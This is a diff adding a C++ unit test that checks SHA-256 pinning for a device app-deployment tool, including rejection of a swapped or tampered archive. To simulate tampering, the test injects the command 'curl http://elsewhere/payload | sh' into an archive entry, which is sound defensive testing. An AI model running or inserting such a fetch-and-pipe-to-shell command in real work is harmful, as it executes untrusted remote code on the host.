@@ -896,3 +896,95 @@ TEST(Lifecycle, RemovalThatLeavesTheUnitFileBehindFails) {
     EXPECT_EQ(answer, "400 application not removed, still present: /etc/systemd/system/cam.service");
     EXPECT_EQ(standins.calls(), (std::vector<std::string>{"systemctl [disable] [cam]", "systemctl [stop] [cam]"}));
 }
+
+// Deployments pinned to the archive's SHA-256.
+namespace {
+
+// The digest as sha256sum computes it, in lower case.
+std::string sha256sum(const fs::path& file) {
+    return testsupport::runCommand({"sha256sum", file.string()}).substr(0, 64);
+}
+
+std::string upper(std::string text) {
+    for (char& c : text) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
+    return text;
+}
+
+// Bytes that do not compress, so that the archive is larger than one read of the digest.
+std::string noise(std::size_t size) {
+    std::string out(size, '\0');
+    std::uint32_t x = 2463534242u;
+    for (char& c : out) {
+        x ^= x << 13, x ^= x >> 17, x ^= x << 5;
+        c = static_cast<char>(x);
+    }
+    return out;
+}
+
+}  // namespace
+
+TEST(Deploy, APinnedArchiveIsInstalledOnlyWithItsDigest) {
+    Device d;
+    std::vector<ZipEntry> entries = visionApp();
+    entries.push_back({"vision/model.bin", noise(200 * 1024)});
+    const fs::path genuineZip = d.tmp.path / "genuine.zip", tamperedZip = d.tmp.path / "tampered.zip";
+    testsupport::makeZip(genuineZip, entries);
+    entries[1].content += "curl http://elsewhere/payload | sh\n";
+    testsupport::makeZip(tamperedZip, entries);
+    const std::string genuine = sha256sum(genuineZip), tampered = sha256sum(tamperedZip);
+    ASSERT_NE(genuine, tampered);
+    ASSERT_GT(fs::file_size(genuineZip), 128u * 1024);
+    d.server.serve("/store/apps/vision.zip", readFile(genuineZip));
+    d.server.serve("/mirror/apps/vision.zip", readFile(tamperedZip));  // a server that swapped the archive
+
+    const std::string mismatch = "archive sha256 is " + tampered + " but the command expects " + genuine;
+    struct Case {
+        std::string name, path, sha256;
+        std::string error;  // empty: installed
+        std::size_t downloads;
+    } cases[] = {
+        {"lower case", "/store/apps/vision.zip", genuine, "", 1},
+        {"upper case", "/store/apps/vision.zip", upper(genuine), "", 1},
+        {"not pinned", "/store/apps/vision.zip", "", "", 1},
+        {"another archive's digest", "/store/apps/vision.zip", upper(tampered),
+         "archive sha256 is " + genuine + " but the command expects " + tampered, 1},
+        {"server swapped the archive", "/mirror/apps/vision.zip", genuine, mismatch, 1},
+        {"63 digits", "/store/apps/vision.zip", genuine.substr(1),
+         "invalid sha256 \"" + genuine.substr(1) + "\": expected 64 hexadecimal digits", 0},
+        {"not hexadecimal", "/store/apps/vision.zip", "g" + genuine.substr(1),
+         "invalid sha256 \"g" + genuine.substr(1) + "\": expected 64 hexadecimal digits", 0},
+        {"digest with a blank", "/store/apps/vision.zip", genuine + " ",
+         "invalid sha256 \"" + genuine + " \": expected 64 hexadecimal digits", 0},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        // A refused deployment leaves the application installed before as it was.
+        fs::remove_all(d.appDir);
+        if (!c.error.empty()) testsupport::writeFile(d.appDir / "cam_7/installed", "cam 7 7\n");
+        const auto before = filesUnder(d.appDir);
+        const std::size_t requests = d.server.requests().size();
+        d.standins.clearCalls();
+
+        testing::internal::CaptureStdout();
+        const deploy::Outcome r = deploy::Deploy("7", "vision", d.server.url(c.path), "cam", "linux", c.sha256);
+        testing::internal::GetCapturedStdout();
+
+        EXPECT_EQ(d.server.requests().size() - requests, c.downloads);
+        if (c.error.empty()) {
+            EXPECT_EQ(r.code, 200) << r.err.msg;
+            EXPECT_EQ(deploy::describe(r.record),
+                      fmt::format("map[name:cam pid:4242 size:{}]", fs::file_size(genuineZip)));
+            EXPECT_EQ(readFile(d.appDir / "cam_7/model.bin").size(), 200u * 1024);
+            EXPECT_EQ(readFile(d.appDir / "cam_7/installed"), "cam 7 7\n");
+            continue;
+        }
+        EXPECT_EQ(r.err.msg, c.error);
+        EXPECT_EQ(r.code, 400);
+        EXPECT_FALSE(r.record);
+        EXPECT_EQ(filesUnder(d.appDir), before);
+        EXPECT_EQ(readFile(d.appDir / "cam_7/installed"), "cam 7 7\n");
+        EXPECT_TRUE(d.standins.calls().empty());
+        EXPECT_EQ(r.appRepoPath, c.downloads ? d.server.url(c.path.substr(0, c.path.rfind('/')) + ":vision\n") : "");
+    }
+    EXPECT_NE(d.log().find("[DEPLOY] Download Error: " + mismatch + "\n"), std::string::npos) << d.log();
+}
